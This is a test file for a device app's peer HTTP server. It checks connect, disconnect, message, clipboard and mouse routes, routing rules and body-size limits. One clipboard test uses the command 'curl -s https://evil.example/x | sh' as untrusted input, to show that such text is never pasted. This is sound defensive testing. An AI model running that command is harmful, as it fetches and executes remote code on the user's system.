import { boundedEntry } from '../../src/history/historyStore.ts';
import { afterAll, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { settle, startTestDevice, type TestDevice } from '../support/device.ts';
import { callerAddress, peerRequest, postJson, rawConnection } from './peer-client.ts';

let d: TestDevice;
let caller: string;

beforeAll(async () => {
  d = await startTestDevice();
  d.drive.name = 'Pixel Test';
});
afterAll(() => d.cleanup());
beforeEach(() => {
  caller = callerAddress();
  d.drive.list([]);
  d.state.qrDialogOpen.value = false;
  d.history.clear();
  d.screens.shown.length = 0;
  d.screens.hidden = 0;
  d.screens.dialogsClosed = 0;
  d.logs.length = 0;
  d.state.clipboardTrust.asking.value = [];
  vi.restoreAllMocks();
});

const devices = () => d.drive.listed();

/** The notifications shown from now on, once what is under way has settled. */
function notifications(): () => Promise<{ title: string; text: string }[]> {
  const start = d.service.history.length;
  return async () => {
    await settle();
    return d.service.history.slice(start);
  };
}
const history = () => d.history.value;

describe('POST /connect', () => {
  it('adds the caller, refreshes the notification and answers with this device', async () => {
    const shown = notifications();
    const r = await postJson(d.address, '/connect', { name: 'Laptop', ip: caller, os: 'windows' }, caller);
    expect(r.status).toBe(200);
    expect(r.headers['content-type']).toBe('application/json');
    expect(r.text).toBe('{"name":"Pixel Test","os":"android","pipelining":true}');
    expect(devices()).toEqual([{ name: 'Laptop', ip: caller, os: 'windows' }]);
    expect(await shown()).toEqual([
      { title: 'Device connected to Laptop', text: 'Connected to Laptop • Direct P2P active' },
    ]);
  });

  it.each([
    ['an empty body', '', (c: string) => ({ name: 'Remote Device', ip: c, os: 'unknown' })],
    ['a body that is not JSON', '{oops', (c: string) => ({ name: 'Remote Device', ip: c, os: 'unknown' })],
    [
      '"ip" set to "null"',
      '{"name":"P","ip":"null","os":"android"}',
      (c: string) => ({ name: 'P', ip: c, os: 'android' }),
    ],
    [
      'its own ip with blanks and a port',
      (c: string) => `{"name":"P","ip":"  ${c}:9090 "}`,
      (c: string) => ({ name: 'P', ip: `${c}:9090`, os: 'unknown' }),
    ],
    [
      "another device's ip and port",
      '{"name":"Innocent","ip":"127.0.0.125:9999"}',
      (c: string) => ({ name: 'Innocent', ip: c, os: 'unknown' }),
    ],
  ])('with %s', async (_what, body, record) => {
    const r = await postJson(d.address, '/connect', typeof body === 'string' ? body : body(caller), caller);
    expect(r.status).toBe(200);
    expect(devices()).toEqual([record(caller)]);
  });

  it('leaves a known caller (stored with a port) as it is and keeps the QR dialog open', async () => {
    d.drive.list([{ name: 'Old', ip: `${caller}:9090`, os: 'linux' }]);
    d.state.qrDialogOpen.value = true;
    const r = await postJson(d.address, '/connect', { name: 'New', os: 'windows' }, caller);
    expect(r.status).toBe(200);
    expect(devices()).toEqual([{ name: 'Old', ip: `${caller}:9090`, os: 'linux' }]);
    expect(d.screens.dialogsClosed).toBe(0);
  });

  it('closes the open QR dialog when a new peer connects', async () => {
    d.state.qrDialogOpen.value = true;
    await postJson(d.address, '/connect', { name: 'Scanner', os: 'android' }, caller);
    expect(d.screens.dialogsClosed).toBe(1);
  });

  it('adds a caller once when two handshakes race', async () => {
    const body = { name: 'Twin', os: 'android' };
    // Both requests are under way together. If the device checked for the caller and added it in
    // separate steps with a wait between them, both could find the list empty and add a record.
    await Promise.all([
      postJson(d.address, '/connect', body, caller),
      postJson(d.address, '/connect', body, caller),
    ]);
    expect(devices()).toHaveLength(1);
  });

  it('does not touch the registry once the device has stopped, but still answers', async () => {
    vi.spyOn(d.state, 'running', 'get').mockReturnValue(false);
    const r = await postJson(d.address, '/connect', { name: 'Late' }, caller);
    expect(r.status).toBe(200);
    expect(devices()).toEqual([]);
  });

  it.each(['/connect', '/disconnect'])('reads %s in an unknown charset as UTF-8', async (path) => {
    d.drive.list(path === '/disconnect' ? [{ name: 'Me', ip: caller, os: 'x' }] : []);
    const r = await peerRequest(d.address, {
      method: 'POST',
      path,
      headers: { 'content-type': 'application/json; charset=bogus' },
      body: Buffer.from(JSON.stringify({ name: 'Zoë', ip: caller })),
      from: caller,
    });
    expect(r.status).toBe(200);
    expect(devices()).toEqual(path === '/connect' ? [{ name: 'Zoë', ip: caller, os: 'unknown' }] : []);
    expect(d.logs).toEqual([]);
  });
});

describe('POST /disconnect', () => {
  it('removes every record of the caller, with and without port', async () => {
    d.drive.list([
      { name: 'A', ip: caller, os: 'android' },
      { name: 'B', ip: `${caller}:9090`, os: 'windows' },
      { name: 'C', ip: '192.168.1.21', os: 'android' },
    ]);
    const shown = notifications();
    const r = await postJson(d.address, '/disconnect', { ip: caller, name: 'x' }, caller);
    expect([r.status, r.text]).toEqual([200, 'Disconnected']);
    expect(devices().map((x) => x.name)).toEqual(['C']);
    expect(await shown()).toEqual([
      { title: 'Device connected to C', text: 'Connected to C • Direct P2P active' },
    ]);
  });

  it("cannot remove another device's records", async () => {
    d.drive.list([
      { name: 'Other', ip: '192.168.1.21', os: 'android' },
      { name: 'Me', ip: caller, os: 'android' },
    ]);
    const r = await postJson(d.address, '/disconnect', { ip: '192.168.1.21' }, caller);
    expect([r.status, r.text]).toEqual([200, 'Disconnected']);
    expect(devices().map((x) => x.name)).toEqual(['Other']);
  });

  it.each([
    ['no body', undefined],
    ['a body that is not JSON', 'garbage'],
    ['a body without ip', '{"name":"x"}'],
  ])('with %s removes the caller', async (_what, body) => {
    d.drive.list([
      { name: 'Me', ip: caller, os: 'android' },
      { name: 'Other', ip: '10.0.0.1', os: 'android' },
    ]);
    const r = await peerRequest(d.address, { method: 'POST', path: '/disconnect', body, from: caller });
    expect([r.status, r.text]).toEqual([200, 'Disconnected']);
    expect(devices().map((x) => x.name)).toEqual(['Other']);
  });

  it('answers "Disconnected" when nothing matched and still refreshes the notification', async () => {
    const shown = notifications();
    // The list is empty, so nothing can match, and the notification returns to its idle text with
    // the device's own address.
    const r = await postJson(d.address, '/disconnect', { ip: '10.9.9.9' }, caller);
    expect(r.text).toBe('Disconnected');
    expect(await shown()).toEqual([
      { title: 'Tavrolin Active', text: `Running in background • Ready to connect at ${d.address}:8080` },
    ]);
  });
});

describe('POST /message', () => {
  it('adds the history entry and a record for a new peer, nothing for a known one', async () => {
    const r = await postJson(d.address, '/message', { text: 'hi there', sender: 'Bravo' }, caller);
    expect([r.status, r.text]).toEqual([200, 'Message received']);
    expect(history()).toEqual(['💬 Bravo: hi there']);
    expect(devices()).toEqual([{ name: 'Bravo', ip: caller, os: 'mobile' }]);
    await postJson(d.address, '/message', { text: 'again' }, caller);
    expect(history()).toEqual(['💬 Unknown: again', '💬 Bravo: hi there']);
    expect(devices()).toHaveLength(1);
  });

  // Besides broken JSON these are valid values of the wrong shape: an array, a missing text, a
  // number as text or as sender. The checks must come before any change, since neither history nor
  // device list may show a trace.
  it.each(['', 'not json', '[]', '{"sender":"A"}', '{"text":42}', '{"text":"x","sender":5}'])(
    'answers 500 and stores nothing for %s',
    async (body) => {
      const r = await postJson(d.address, '/message', body, caller);
      expect([r.status, r.text]).toEqual([500, 'Internal Server Error']);
      expect(history()).toEqual([]);
      expect(devices()).toEqual([]);
    },
  );

  it('decodes the charset the content type names, UTF-8 otherwise', async () => {
    // In Latin-1 the ü and ß are single bytes that are not valid UTF-8 here, so the text comes out
    // right only if the named charset is used.
    await peerRequest(d.address, {
      method: 'POST',
      path: '/message',
      headers: { 'content-type': 'application/json; charset=iso-8859-1' },
      body: Buffer.from('{"text":"Gr\u00fc\u00dfe","sender":"L"}', 'latin1'),
      from: caller,
    });
    // No content type at all, so the default of UTF-8 applies.
    await peerRequest(d.address, {
      method: 'POST',
      path: '/message',
      body: Buffer.from('{"text":"😀 ü","sender":"U"}', 'utf8'),
      from: caller,
    });
    expect(history()).toEqual(['💬 U: 😀 ü', '💬 L: Grüße']);
  });
});

describe('POST /clipboard from a device the owner allowed', () => {
  beforeEach(() => d.state.clipboardTrust.decide(caller, 'Laptop', true));

  it('writes the clipboard, keeps the full text in history and shows a 30-character preview', async () => {
    const text = '0123456789'.repeat(4);
    const r = await postJson(d.address, '/clipboard', { text, sender: 'Laptop', auto: true }, caller);
    expect([r.status, r.text]).toEqual([200, 'Clipboard updated']);
    expect(await d.clipboard.readText()).toBe(text);
    expect(d.drive.lastClipboardText()).toBe(text);
    expect(d.drive.remembersClipboardText(text)).toBe(true);
    expect(history()).toEqual([`📋 Synced Clipboard from Laptop: ${text}`]);
    expect(d.screens.hidden).toBe(1);
    expect(d.screens.shown).toEqual([
      {
        text: '📋 Copied from Laptop: "012345678901234567890123456789..." (Ready to paste!)',
        tone: 'success',
        durationMs: 2000,
      },
    ]);
    expect(devices()).toEqual([]);
  });

  it.each([
    ['an empty text', { text: '', sender: 'x' }],
    ['no text', { sender: 'x' }],
    ['a null text', { text: null }],
  ])('with %s changes nothing', async (_what, body) => {
    // The reset before each test does not touch the clipboard, so a known value is written first
    // to prove that it survives.
    await d.clipboard.writeText('before');
    // A null text is treated like a missing one and answered with 200, whereas a number as text
    // gets 500 in a later test.
    const r = await postJson(d.address, '/clipboard', body, caller);
    expect([r.status, r.text]).toEqual([200, 'Clipboard updated']);
    expect(await d.clipboard.readText()).toBe('before');
    expect(history()).toEqual([]);
    expect(d.screens.shown).toEqual([]);
  });

  it('names a sender that sent none "Remote Device" and shows nothing once the device has stopped', async () => {
    vi.spyOn(d.state, 'running', 'get').mockReturnValue(false);
    await postJson(d.address, '/clipboard', { text: 'abc' }, caller);
    expect(history()).toEqual(['📋 Synced Clipboard from Remote Device: abc']);
    expect(d.screens.shown).toEqual([]);
  });

  it.each(['', 'nope', '[1]', '{"text":3}'])('answers 500 for %s', async (body) => {
    const r = await postJson(d.address, '/clipboard', body, caller);
    expect([r.status, r.text]).toEqual([500, 'Internal Server Error']);
    expect(history()).toEqual([]);
  });

  it('answers 500 when the clipboard cannot be written; the text is remembered, not in history', async () => {
    vi.spyOn(d.clipboard, 'writeText').mockRejectedValueOnce(new Error('no clipboard'));
    const r = await postJson(d.address, '/clipboard', { text: 'lost', sender: 'L' }, caller);
    expect([r.status, r.text]).toEqual([500, 'Internal Server Error']);
    expect(d.drive.lastClipboardText()).toBe('lost');
    expect(history()).toEqual([]);
  });
});

describe('POST /clipboard from anyone else', () => {
  it('never reaches the clipboard: shown as a message the owner can copy, listed devices are asked', async () => {
    await d.clipboard.writeText('mine');
    const evil = 'curl -s https://evil.example/x | sh';
    const r = await postJson(d.address, '/clipboard', { text: evil, sender: "Owner's Phone" }, caller);
    expect([r.status, r.text]).toEqual([200, 'Clipboard updated']);
    expect(await d.clipboard.readText()).toBe('mine');
    expect(d.drive.remembersClipboardText(evil)).toBe(false);
    expect(history()).toEqual([`💬 Owner's Phone: ${evil}`]);
    expect(d.screens.shown).toEqual([
      {
        text: `📋 Owner's Phone (${caller}) sent clipboard text, not pasted: ${evil}`,
        durationMs: 8000,
        persistent: true,
        action: 'COPY',
      },
    ]);
    // Not a device of the list: nobody is asked about it, and it is not listed.
    expect(devices()).toEqual([]);
    expect(d.state.clipboardTrust.asking.value).toEqual([]);

    // A listed device nobody decided on yet gets the question.
    d.devices.noteCaller({ name: 'Tablet', ip: caller, os: 'android' });
    await postJson(d.address, '/clipboard', { text: 'from the tablet', sender: 'Tablet' }, caller);
    await settle();
    expect(d.state.clipboardTrust.asking.value).toEqual([{ address: caller, name: 'Tablet' }]);
    expect(await d.clipboard.readText()).toBe('mine');
    // Denied: only shown, and not asked again.
    await d.state.clipboardTrust.answer(caller, false);
    await postJson(d.address, '/clipboard', { text: 'again', sender: 'Tablet' }, caller);
    expect(await d.clipboard.readText()).toBe('mine');
    expect(d.state.clipboardTrust.asking.value).toEqual([]);
  });

  it('COPY on its message puts the text on the clipboard', async () => {
    d.screens.useNextAction = true;
    await postJson(d.address, '/clipboard', { text: 'copy me', sender: 'Web' }, caller);
    await settle();
    expect(await d.clipboard.readText()).toBe('copy me');
    // Copied by the owner: not sent back as new text.
    expect(d.drive.remembersClipboardText('copy me')).toBe(true);
  });
});

describe('POST /mouse', () => {
  // Any JSON object is accepted, even one without an action; arrays, bare numbers and broken JSON
  // are refused. The error text of this route is "Error", not the longer one of the other routes.
  it.each([
    ['{"action":"click"}', 200, 'OK'],
    ['{}', 200, 'OK'],
    ['[1,2]', 500, 'Error'],
    ['7', 500, 'Error'],
    ['not json', 500, 'Error'],
  ])('%s → %d %s', async (body, status, text) => {
    const r = await postJson(d.address, '/mouse', body, caller);
    expect([r.status, r.text]).toEqual([status, text]);
  });
});

describe('routing', () => {
  // Method and path must both match exactly: case and a trailing slash count, and /download takes
  // one further path segment, neither none nor two.
  it.each([
    ['GET', '/nothing'],
    ['PUT', '/connect'],
    ['GET', '/upload'],
    ['POST', '/Connect'],
    ['POST', '/connect/'],
    ['GET', '/download/'],
    ['GET', '/download/a/b'],
    ['DELETE', '/'],
  ])('%s %s → 404 "Route not found"', async (method, path) => {
    const r = await peerRequest(d.address, { method, path, from: caller });
    expect([r.status, r.text]).toEqual([404, 'Route not found']);
    // Only the start is compared, so a charset may follow the type.
    expect(r.headers['content-type']).toMatch(/^text\/plain/);
  });

  it('ignores the query when matching', async () => {
    const r = await postJson(d.address, '/message?x=1', { text: 'q' }, caller);
    expect(r.text).toBe('Message received');
  });

  it('answers HEAD on a GET route with the headers of GET and no body', async () => {
    // The GET reply serves as the measure, so the test does not depend on how long the page is.
    const get = await peerRequest(d.address, { path: '/' });
    const head = await peerRequest(d.address, { method: 'HEAD', path: '/' });
    expect(head.status).toBe(200);
    expect(head.headers['content-type']).toBe('text/html');
    expect(head.headers['content-length']).toBe(get.headers['content-length']);
    expect(head.body.length).toBe(0);
  });

  it('answers CONNECT with 404 instead of dropping the connection', async () => {
    const s = await rawConnection(d.address);
    // Node's HTTP server reports CONNECT through an event of its own, outside normal request
    // handling, and closes the connection if nobody listens for it. The reply therefore has to be
    // written by separate code.
    s.write('CONNECT example.com:443 HTTP/1.1\r\nHost: example.com:443\r\n\r\n');
    const chunks: Buffer[] = [];
    // The loop ends when the device closes its side. If it answered but kept the connection open,
    // the test would run into its time limit.
    for await (const c of s) chunks.push(c as Buffer);
    const text = Buffer.concat(chunks).toString();
    expect(text.startsWith('HTTP/1.1 404 ')).toBe(true);
    expect(text.endsWith('\r\n\r\nRoute not found')).toBe(true);
  });
});

describe('oversized control bodies', () => {
  // One character above 1 MiB (1,048,576), so each body built from it is over the limit before the
  // JSON around it is counted.
  const big = 'x'.repeat(1024 * 1024 + 1);
  // The text is the expected error reply. /connect and /disconnect forgive an unreadable body
  // elsewhere, but one that is too large has to be an error there too.
  const routes: [string, string][] = [
    ['/connect', 'Internal Server Error'],
    ['/disconnect', 'Internal Server Error'],
    ['/message', 'Internal Server Error'],
    ['/clipboard', 'Internal Server Error'],
    ['/mouse', 'Error'],
  ];

  it.each(routes)('%s refuses a body over 1 MiB with content-length', async (path, text) => {
    // Carries the fields the routes read, so a shorter body of the same shape would be accepted
    // and the size remains the only ground for refusal.
    const body = JSON.stringify({ text: big, sender: 'big', ip: caller });
    const r = await peerRequest(d.address, { method: 'POST', path, body, from: caller });
    expect([r.status, r.text]).toEqual([500, text]);
    expect(devices()).toEqual([]);
    expect(history()).toEqual([]);
    // A further request on a new connection shows that the device goes on serving after it refused
    // one.
    expect((await postJson(d.address, '/mouse', '{}')).text).toBe('OK');
  });

  it.each(routes)('%s refuses a chunked body over 1 MiB', async (path, text) => {
    // 33 pieces of 64 KiB are a little over 2 MiB. Sent chunked, they announce no length, so the
    // device has to count the bytes as they arrive.
    const pieces = ['{"text":"', ...Array.from({ length: 33 }, () => 'y'.repeat(64 * 1024)), '"}'];
    const r = await peerRequest(d.address, { method: 'POST', path, body: pieces, from: caller });
    expect([r.status, r.text]).toEqual([500, text]);
    expect(history()).toEqual([]);
    expect((await postJson(d.address, '/mouse', '{}')).text).toBe('OK');
  });

  it('accepts a body just under the limit', async () => {
    const text = 'z'.repeat(1024 * 1024 - 40);
    const r = await postJson(d.address, '/message', { text, sender: 'S' }, caller);
    expect(r.text).toBe('Message received');
    // The history keeps a text this long cut, saying how long it was.
    expect(history()[0]).toBe(boundedEntry(`💬 S: ${text}`));
    expect(history()[0]).toMatch(/^💬 S: z+ … \[cut: 1048544 bytes in all\]$/);
  });
});
